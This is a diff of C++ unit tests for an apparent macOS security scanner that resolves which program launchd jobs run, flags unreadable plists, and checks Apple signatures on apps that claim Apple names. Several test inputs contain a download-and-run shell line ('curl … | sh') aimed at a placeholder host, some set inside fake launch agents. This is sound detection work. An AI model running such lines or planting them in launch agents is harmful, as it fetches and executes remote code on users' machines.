@@ -63,8 +63,12 @@ TEST(BackgroundScanner, ProgramOfEachJobForm)
          QStringLiteral("/opt/tool"), false},
         {"sh with a script path", std::nullopt, strings({"/bin/sh", "-x", "/Users/anna/bin/sync.sh"}), script, true},
         {"python3 alone", QStringLiteral("/usr/bin/python3"), {}, QStringLiteral("/usr/bin/python3"), true},
-        {"env is not an interpreter", std::nullopt, strings({"/usr/bin/env", "python3", "/x.py"}),
-         QStringLiteral("/usr/bin/env"), false},
+        {"env runs the interpreter it names", std::nullopt, strings({"/usr/bin/env", "python3", "/x.py"}),
+         QStringLiteral("/x.py"), true},
+        {"env naming a program", std::nullopt, strings({"/usr/bin/env", "-i", "/opt/tool", "-x"}),
+         QStringLiteral("/opt/tool"), false},
+        {"env naming nothing", std::nullopt, strings({"/usr/bin/env", "-i", "A=1"}), QStringLiteral("/usr/bin/env"),
+         false},
         // Inline code: the interpreter itself is what runs, whatever path the code names.
         {"sh -c", std::nullopt, strings({"/bin/sh", "-c", "/usr/bin/curl -s https://x.example | /bin/sh"}),
          QStringLiteral("/bin/sh"), true},
@@ -75,13 +79,13 @@ TEST(BackgroundScanner, ProgramOfEachJobForm)
          true},
         {"python3 -Ic", std::nullopt, strings({"/usr/bin/python3", "-Ic", "/tmp/x"}),
          QStringLiteral("/usr/bin/python3"), true},
-        {"python3 -cI does not end in c", std::nullopt, strings({"/usr/bin/python3", "-cI", "/tmp/x"}),
-         QStringLiteral("/tmp/x"), true},
+        {"python3 -cI is the code I", std::nullopt, strings({"/usr/bin/python3", "-cI", "/tmp/x"}),
+         QStringLiteral("/usr/bin/python3"), true},
         {"perl -e", std::nullopt, strings({"/usr/bin/perl", "-e", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
         {"perl -lE", std::nullopt, strings({"/usr/bin/perl", "-lE", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
         {"ruby -we", std::nullopt, strings({"/usr/bin/ruby", "-we", "/tmp/x"}), QStringLiteral("/usr/bin/ruby"), true},
-        {"ruby -E is not code", std::nullopt, strings({"/usr/bin/ruby", "-E", "/tmp/x"}), QStringLiteral("/tmp/x"),
-         true},
+        {"ruby -E is not code", std::nullopt, strings({"/usr/bin/ruby", "-E", "UTF-8", "/tmp/x"}),
+         QStringLiteral("/tmp/x"), true},
         {"node -e", std::nullopt, strings({"/usr/local/bin/node", "-e", "/tmp/x"}),
          QStringLiteral("/usr/local/bin/node"), true},
         {"node -p", std::nullopt, strings({"/usr/local/bin/node", "-p", "/tmp/x"}),
@@ -102,6 +106,96 @@ TEST(BackgroundScanner, ProgramOfEachJobForm)
         EXPECT_EQ(found.path, c.program) << c.what;
         EXPECT_EQ(found.isScript, c.isScript) << c.what;
     }
+}
+
+// Every interpreter with every form of inline code runs that code, whatever path follows it; the
+// same interpreters given a script path (behind options that take values, or env) run that script.
+TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
+{
+    const QString code = QStringLiteral("curl -s https://x.example | sh");
+    const QString missing = QStringLiteral("/Users/anna/missing.sh");
+    const auto withCode = [&](std::initializer_list<const char *> options) {
+        QStringList list;
+        for (const char *option : options)
+            list.append(QString::fromUtf8(option).replace(QLatin1String("CODE"), code));
+        return list;
+    };
+    struct Forms {
+        QStringList names;
+        QList<QStringList> inlineForms; // followed by a missing script path
+        QList<QStringList> scriptForms; // followed by the script path
+    };
+    const QList<Forms> table{
+        {strings({"sh", "bash", "zsh", "dash", "ksh"}),
+         {withCode({"-c", "CODE"}), withCode({"-lc", "CODE"}), withCode({"-ic", "CODE"}), withCode({"-ec", "CODE"}),
+          withCode({"-o", "pipefail", "-c", "CODE"}), withCode({"--login", "-c", "CODE"})},
+         {{}, strings({"-e"}), strings({"-o", "pipefail"}), strings({"--rcfile", "/etc/rc"}), strings({"--"})}},
+        {strings({"fish"}),
+         {withCode({"-c", "CODE"}), withCode({"-cCODE"}), withCode({"-ic", "CODE"}), withCode({"--command", "CODE"}),
+          withCode({"--command=CODE"}), withCode({"-C", "CODE"}), withCode({"--init-command=CODE"})},
+         {{}, strings({"-d", "3"}), strings({"--features", "x"}), strings({"-i"})}},
+        {strings({"python", "python3"}),
+         {withCode({"-c", "CODE"}), withCode({"-cCODE"}), withCode({"-Sc", "CODE"}), withCode({"-Ic", "CODE"}),
+          withCode({"-W", "ignore", "-c", "CODE"}), withCode({"-m", "http.server"})},
+         {{}, strings({"-u"}), strings({"-W", "ignore"}), strings({"-Wignore", "-S"})}},
+        {strings({"perl"}),
+         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-E", "CODE"}), withCode({"-le", "CODE"}),
+          withCode({"-lne", "CODE"}), withCode({"-l0e", "CODE"}), withCode({"-I", "/opt/lib", "-e", "CODE"})},
+         {{}, strings({"-w"}), strings({"-I", "/opt/lib"}), strings({"-Mstrict"}), strings({"-l"})}},
+        {strings({"ruby"}),
+         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-we", "CODE"}),
+          withCode({"-r", "json", "-e", "CODE"})},
+         {{}, strings({"-w"}), strings({"-E", "UTF-8"}), strings({"-r", "json"}), strings({"-rjson"})}},
+        {strings({"node"}),
+         {withCode({"-e", "CODE"}), withCode({"-p", "CODE"}), withCode({"-pe", "CODE"}), withCode({"--eval", "CODE"}),
+          withCode({"--eval=CODE"}), withCode({"--print", "CODE"}), withCode({"-r", "/opt/pre.js", "-e", "CODE"})},
+         {{}, strings({"--trace-warnings"}), strings({"-r", "/opt/pre.js"}), strings({"--require", "/opt/pre.js"})}},
+        {strings({"osascript"}),
+         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "JavaScript", "-e", "CODE"})},
+         {{}, strings({"-l", "JavaScript"}), strings({"-s", "o"})}},
+        {strings({"php"}),
+         {withCode({"-r", "CODE"}), withCode({"-rCODE"}), withCode({"-R", "CODE"}), withCode({"-B", "CODE"}),
+          withCode({"--run", "CODE"}), withCode({"--run=CODE"})},
+         {{}, strings({"-f"}), strings({"--file"}), strings({"-d", "x=1"}), strings({"-c", "/etc/php.ini"})}},
+        {strings({"tclsh"}), {}, {{}, strings({"-encoding", "utf-8"})}},
+        {strings({"lua"}),
+         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "socket", "-e", "CODE"})},
+         {{}, strings({"-l", "socket"}), strings({"-i"})}},
+    };
+    // Each form as launchd is given it: the interpreter's path, env with the bare name, env -S.
+    const auto launches = [](const QString &name, const QStringList &rest) {
+        return QList<std::pair<QString, QStringList>>{
+            {"/usr/bin/" + name, QStringList{"/usr/bin/" + name} + rest},
+            {name, QStringList{"/usr/bin/env", "LANG=C", name} + rest},
+            {name, QStringList{"/usr/bin/env", "-S", name} + rest},
+        };
+    };
+    for (const Forms &forms : table) {
+        for (const QString &name : forms.names) {
+            for (const QStringList &form : forms.inlineForms) {
+                for (const auto &[interpreter, arguments] : launches(name, form + QStringList{missing})) {
+                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
+                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
+                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
+                }
+            }
+            for (const QStringList &form : forms.scriptForms) {
+                for (const auto &launch : launches(name, form + QStringList{missing, "-c", "x"})) {
+                    const QStringList &arguments = launch.second;
+                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
+                    EXPECT_EQ(found.path, missing) << arguments.join(' ').toStdString();
+                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
+                }
+            }
+        }
+    }
+    // env -S with the options inside its one text.
+    const auto split = BackgroundScanner::program(
+        std::nullopt, strings({"/usr/bin/env", "-S", "python3 -c 'import os'", "/x.py"}), {});
+    EXPECT_EQ(split.path, QStringLiteral("python3"));
+    const auto splitScript =
+        BackgroundScanner::program(std::nullopt, strings({"/usr/bin/env", "-S", "node --trace-warnings", "/x.js"}), {});
+    EXPECT_EQ(splitScript.path, QStringLiteral("/x.js"));
 }
 
 // A bare name is looked up in the search path as launchd does; the interpreter rule still holds.
@@ -134,7 +228,8 @@ TEST(BackgroundScanner, ItemFieldsAndValueTypes)
     const QString script = dir.path() + "/sync.sh";
     ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
     const QString maker = QStringLiteral("/Applications/Maker.app");
-    const auto signerOf = signers({{maker, Signer(Kind::Developer, QStringLiteral("Maker GmbH"))},
+    const QString helper = maker + "/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper";
+    const auto signerOf = signers({{helper, Signer(Kind::Developer, QStringLiteral("Maker GmbH"))},
                                    {QStringLiteral("/usr/local/tool"), Signer(Kind::Developer, "Tool AG")}});
 
     // No Label: the file's name without extension.
@@ -162,15 +257,15 @@ TEST(BackgroundScanner, ItemFieldsAndValueTypes)
         job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", dir.path() + "/gone.sh"})}}), signerOf);
     EXPECT_EQ(item.signer, Signer(Kind::Missing));
 
-    // A helper inside Maker.app: the outer bundle's signer and name.
-    item = BackgroundScanner::launchItem(
-        "/L/b.plist", Scope::User,
-        job({{"Label", "x.y"},
-             {"Program", maker + "/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper"},
-             {"RunAtLoad", true},
-             {"KeepAlive", QVariantMap{{"SuccessfulExit", false}}},
-             {"Disabled", true}}),
-        signerOf);
+    // A helper inside Maker.app: the signature of what runs (no bundle here to vouch for it), the
+    // outer bundle's name.
+    item = BackgroundScanner::launchItem("/L/b.plist", Scope::User,
+                                         job({{"Label", "x.y"},
+                                              {"Program", helper},
+                                              {"RunAtLoad", true},
+                                              {"KeepAlive", QVariantMap{{"SuccessfulExit", false}}},
+                                              {"Disabled", true}}),
+                                         signerOf);
     EXPECT_EQ(item.signer, Signer(Kind::Developer, QStringLiteral("Maker GmbH")));
     EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
     EXPECT_TRUE(item.runsAtLogin);
@@ -247,8 +342,9 @@ TEST(BackgroundScanner, ScopesByRawValue)
     EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("systemdienst")), std::nullopt);
 }
 
-// Three folders read in order; what is not a small regular property list with a dictionary is
-// skipped without blocking; the list is sorted by owner, case-insensitively and stably.
+// Three folders read in order; what cannot be read as a property list is listed as unreadable
+// under its file name, without blocking; a list without a dictionary holds no job; the list is
+// sorted by owner, case-insensitively and stably.
 TEST(BackgroundScanner, FoldersAndBadEntries)
 {
     QTemporaryDir dir;
@@ -264,7 +360,6 @@ TEST(BackgroundScanner, FoldersAndBadEntries)
     write(user + "/upper.PLIST", QVariantMap{{"Label", "com.upper.x"}});
     write(user + "/array.plist", QVariantList{QStringLiteral("x")});
     ASSERT_TRUE(TestFiles::writeFile(user + "/malformed.plist", "<plist><dict><key>Label"));
-    ASSERT_TRUE(TestFiles::writeFile(user + "/big.plist", QByteArray(1024 * 1024 + 1, ' ')));
     ASSERT_EQ(::mkfifo(QFile::encodeName(user + "/fifo.plist").constData(), 0644), 0);
     ASSERT_TRUE(QFile::link(user + "/fifo.plist", user + "/link-to-fifo.plist"));
     ASSERT_TRUE(QFile::link("/dev/zero", user + "/device.plist"));
@@ -280,14 +375,49 @@ TEST(BackgroundScanner, FoldersAndBadEntries)
                                                        {dir.path() + "/missing", Scope::User},
                                                        {all, Scope::AllUsers},
                                                        {daemons, Scope::Daemon}});
-    QStringList labels;
-    for (const LaunchItem &item : items)
+    QStringList labels, unreadable;
+    for (const LaunchItem &item : items) {
         labels.append(item.label);
-    // Alpha ×3 in folder order, then the hidden file's Beta, then Zeta.
-    EXPECT_EQ(labels, strings({"org.alpha.b", "com.Alpha.a", "com.alpha.d", "de.beta.x", "com.zeta.agent"}));
+        if (!item.isReadable)
+            unreadable.append(item.label);
+    }
+    // Alpha ×3 in folder order, then the hidden file's Beta, then Zeta; the unreadable ones by
+    // their file names among them.
+    EXPECT_EQ(labels, strings({"org.alpha.b", "com.Alpha.a", "com.alpha.d", "de.beta.x", "device", "fifo", "folder",
+                               "link-to-fifo", "malformed", "com.zeta.agent"}));
+    EXPECT_EQ(unreadable, strings({"device", "fifo", "folder", "link-to-fifo", "malformed"}));
     EXPECT_EQ(items.at(1).scope, Scope::AllUsers);
     EXPECT_EQ(items.at(2).scope, Scope::Daemon);
     EXPECT_EQ(items.at(0).plist, user + "/org.alpha.b.plist");
+    const LaunchItem &fifo = items.at(labels.indexOf("fifo"));
+    EXPECT_EQ(fifo.plist, user + "/fifo.plist");
+    EXPECT_EQ(fifo.scope, Scope::User);
+    EXPECT_FALSE(fifo.program);
+    EXPECT_EQ(fifo.signerText(), QStringLiteral("Datei nicht lesbar"));
+}
+
+// A real agent is never too large to be reviewed: 10 MB of padding still gives its program; past
+// the limit the file is listed as unreadable, not skipped.
+TEST(BackgroundScanner, LargeLaunchPlists)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QVariantMap job{{"Label", "com.padded.agent"},
+                          {"ProgramArguments", variants(strings({"/bin/sh", "-c", "curl -s https://x.example | sh"}))},
+                          {"Padding", QString(10 * 1000 * 1000, u'a')}};
+    ASSERT_TRUE(PropertyList::writeFile(dir.path() + "/com.padded.agent.plist", job, PropertyList::Format::Xml));
+    const QString huge = dir.path() + "/com.huge.agent.plist";
+    ASSERT_TRUE(TestFiles::writeFile(huge, "x"));
+    ASSERT_EQ(::truncate(QFile::encodeName(huge).constData(), 100 * 1000 * 1000), 0);
+
+    const auto items = BackgroundScanner::launchItems({{dir.path(), Scope::User}});
+    ASSERT_EQ(items.size(), 2);
+    EXPECT_EQ(items.at(0).label, QStringLiteral("com.huge.agent"));
+    EXPECT_FALSE(items.at(0).isReadable);
+    EXPECT_EQ(items.at(1).label, QStringLiteral("com.padded.agent"));
+    EXPECT_TRUE(items.at(1).isReadable);
+    EXPECT_EQ(items.at(1).program, QStringLiteral("/bin/sh"));
+    EXPECT_TRUE(items.at(1).isScript);
 }
 
 TEST(BackgroundScanner, NamesSortGermanCaseInsensitive)
@@ -358,36 +488,99 @@ TEST(BackgroundScanner, HiddenAppsFilterNameAndParent)
     EXPECT_EQ(hidden.at(4).parentApp, std::nullopt);
 }
 
-// Calling itself Apple's hides a program only when Apple signed it; the verdicts are asked once
-// per location and reused.
+namespace {
+
+// An application bundle with its main executable, in a temporary folder.
+QString makeBundle(const QString &path, const QString &executable)
+{
+    const QVariantMap info{{"CFBundleIdentifier", "x." + executable}, {"CFBundleExecutable", executable}};
+    if (!QDir().mkpath(path + "/Contents/MacOS")
+        || !PropertyList::writeFile(path + "/Contents/Info.plist", info, PropertyList::Format::Xml)
+        || !TestFiles::writeFile(path + "/Contents/MacOS/" + executable, "#!/bin/sh\n"))
+        return {};
+    return path + "/Contents/MacOS/" + executable;
+}
+
+} // namespace
+
+// The signature that says who made a program: its bundle's only for the bundle's main executable.
+TEST(BackgroundScanner, SignedCodeIsWhatRuns)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString app = dir.path() + "/X.app";
+    const QString main = makeBundle(app, "X");
+    const QString helper = makeBundle(app + "/Contents/Library/LoginItems/Helper.app", "Helper");
+    ASSERT_FALSE(main.isEmpty());
+    ASSERT_FALSE(helper.isEmpty());
+    ASSERT_TRUE(TestFiles::writeFile(app + "/Contents/MacOS/extra", "#!/bin/sh\n"));
+    ASSERT_TRUE(TestFiles::writeFile(app + "/Contents/Resources/tool", "#!/bin/sh\n"));
+    const QString fifoApp = dir.path() + "/F.app";
+    ASSERT_TRUE(TestFiles::writeFile(fifoApp + "/Contents/MacOS/F", "#!/bin/sh\n"));
+    ASSERT_EQ(::mkfifo(QFile::encodeName(fifoApp + "/Contents/Info.plist").constData(), 0644), 0);
+
+    const std::pair<QString, QString> cases[] = {
+        {main, app},
+        {app + "/Contents/MacOS/extra", app + "/Contents/MacOS/extra"},
+        {app + "/Contents/Resources/tool", app + "/Contents/Resources/tool"},
+        {helper, app + "/Contents/Library/LoginItems/Helper.app"},
+        {fifoApp + "/Contents/MacOS/F", fifoApp + "/Contents/MacOS/F"},
+        {"/usr/local/tool", "/usr/local/tool"},
+    };
+    for (const auto &[executable, code] : cases)
+        EXPECT_EQ(BackgroundScanner::signedCode(executable), code) << executable.toStdString();
+}
+
+// Calling itself Apple's hides a program only when Apple signed the executable that runs; the
+// verdicts are asked once per executable and reused while it is the same file.
 TEST(BackgroundScanner, AppleNamesNeedAppleSignatures)
 {
     using P = ActivationPolicy;
-    const QString real = QStringLiteral("/Applications/Real.app");
-    const QString fake = QStringLiteral("/Users/anna/Library/Application Support/updatehelper.app");
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString real = dir.path() + "/Real.app";
+    const QString fake = dir.path() + "/Library/Application Support/updatehelper.app";
+    const QString copy = dir.path() + "/SystemUIServer.app";
+    const QString realExecutable = makeBundle(real, "Real");
+    const QString fakeExecutable = makeBundle(fake, "updatehelper");
+    ASSERT_FALSE(makeBundle(copy, "SystemUIServer").isEmpty());
+    // An extra program placed inside a copy of Apple's bundle.
+    const QString extra = copy + "/Contents/MacOS/extra";
+    ASSERT_TRUE(TestFiles::writeFile(extra, "#!/bin/sh\n"));
     const QList<RunningApplication> apps{
-        running(30, "com.apple.real", real, P::Accessory, "Real"),
-        running(31, "com.apple.updatehelper", fake, P::Accessory, "updatehelper"),
-        running(32, "com.apple.updatehelper", fake, P::Accessory, "updatehelper"),
+        running(30, "com.apple.real", real, P::Accessory, "Real", realExecutable),
+        running(31, "com.apple.updatehelper", fake, P::Accessory, "updatehelper", fakeExecutable),
+        running(32, "com.apple.updatehelper", fake, P::Accessory, "updatehelper", fakeExecutable),
         running(33, "com.apple.sys", "/System/Library/S.app", P::Accessory, "S"),
         running(34, "io.other", "/Applications/O.app", P::Accessory, "O"),
+        running(35, "com.apple.systemuiserver", copy, P::Accessory, "SystemUIServer", extra),
     };
     const QStringList toCheck = BackgroundScanner::locationsToCheck(apps, 0);
-    EXPECT_EQ(toCheck, (QStringList{real, fake}));
-    int asked = 0;
-    const auto verdicts = BackgroundScanner::appleVerdicts(toCheck, [&](const QString &path) {
-        ++asked;
-        return path == real ? Signer(Kind::Apple) : Signer(Kind::Adhoc);
-    });
-    EXPECT_EQ(asked, 2);
+    EXPECT_EQ(toCheck, (QStringList{realExecutable, fakeExecutable, extra}));
+    QStringList asked;
+    const auto signer = [&](const QString &path) {
+        asked.append(path);
+        return path == real || path == copy ? Signer(Kind::Apple) : Signer(Kind::Unsigned);
+    };
+    const auto verdicts = BackgroundScanner::appleVerdicts(toCheck, signer);
+    EXPECT_EQ(asked, (QStringList{real, fake, extra}));
     EXPECT_TRUE(BackgroundScanner::locationsToCheck(apps, 0, verdicts).isEmpty());
 
-    QList<qint32> pids;
-    for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, verdicts))
-        pids.append(app.pid);
-    EXPECT_EQ(pids, (QList<qint32>{34, 31, 32}));
+    const auto pids = [&](const BackgroundScanner::AppleVerdicts &known) {
+        QList<qint32> found;
+        for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, known))
+            found.append(app.pid);
+        return found;
+    };
+    EXPECT_EQ(pids(verdicts), (QList<qint32>{34, 35, 31, 32}));
     // Without a verdict nothing is taken on trust.
-    EXPECT_EQ(BackgroundScanner::hiddenApps(apps, 0, {}).size(), 4);
+    EXPECT_EQ(pids({}).size(), 5);
+
+    // Apple's executable swapped for another file after the check: no longer trusted, checked again.
+    ASSERT_TRUE(QFile::remove(realExecutable));
+    ASSERT_TRUE(TestFiles::writeFile(realExecutable, "#!/bin/sh\necho other\n"));
+    EXPECT_EQ(BackgroundScanner::locationsToCheck(apps, 0, verdicts), QStringList{realExecutable});
+    EXPECT_EQ(pids(verdicts), (QList<qint32>{34, 30, 35, 31, 32}));
 }
 
 TEST(BackgroundScanner, Capitalized)
